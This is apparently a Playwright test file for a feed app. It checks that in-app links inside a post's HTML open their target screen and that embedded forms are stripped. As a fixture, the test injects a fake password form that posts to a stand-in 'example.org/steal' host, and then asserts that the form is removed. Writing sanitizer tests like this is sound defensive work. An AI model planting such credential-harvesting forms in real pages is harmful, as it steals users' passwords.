// Links and forms inside a post's HTML: the app's own links lead to their screen, forms are dropped.
import { expect, test } from './fixtures';

interface FeedMember {
  feedId: number;
  title: string;
  type: string;
}

test('a post’s app link opens its target inside the app, and a form in it is not shown', async ({
  page,
  request,
  server,
}) => {
  const list = await request.get(`${server.baseURL}/api/jsonws/feed.userfeed/get-user-feed-list`, {
    params: { page: 1, pageSize: 20 },
  });
  // Only entries of the type IMAGE are taken; the first two become the post that is changed and
  // the target of its link.
  const members = ((await list.json()) as { members: FeedMember[] }).members.filter(
    (member) => member.type === 'IMAGE',
  );
  const [post, target] = members;
  if (post === undefined || target === undefined) throw new Error('two plain posts expected');
  // Written straight into the database before the page loads the post, so the app receives this
  // HTML from the server like any other content.
  server.app.db
    .prepare('UPDATE feed_entries SET content = ? WHERE id = ?')
    .run(
      `<p>Mehr dazu <a href="lorvi://paperChase/${target.feedId}">im anderen Beitrag</a>.</p>` +
        '<form action="https://example.org/steal" method="post"><p>Anmelden:</p>' +
        '<input type="password" name="pw"><button type="submit">Senden</button></form>',
      post.feedId,
    );

  // An init script runs before the page's own code, so the flag is already there when the app
  // first reads it.
  await page.addInitScript(() => window.localStorage.setItem('firstLaunch', 'false'));
  await page.goto(`/feed/${post.feedId}`);
  const link = page.getByRole('link', { name: 'im anderen Beitrag' });
  await expect(link).toBeVisible();
  await expect(page.getByText('Anmelden:')).toBeVisible();
  // The form and its fields are gone, but the paragraph that stood inside the form is still shown,
  // as the check before this one proves.
  await expect(
    page.locator('main form, main input[type="password"], main button[type="submit"]'),
  ).toHaveCount(0);

  await link.click();
  // The end anchor matters: without it, a target of 1 would also accept /feed/12.
  await expect(page).toHaveURL(new RegExp(`/feed/${target.feedId}$`));
  await expect(page.getByText(target.title).first()).toBeVisible();
});
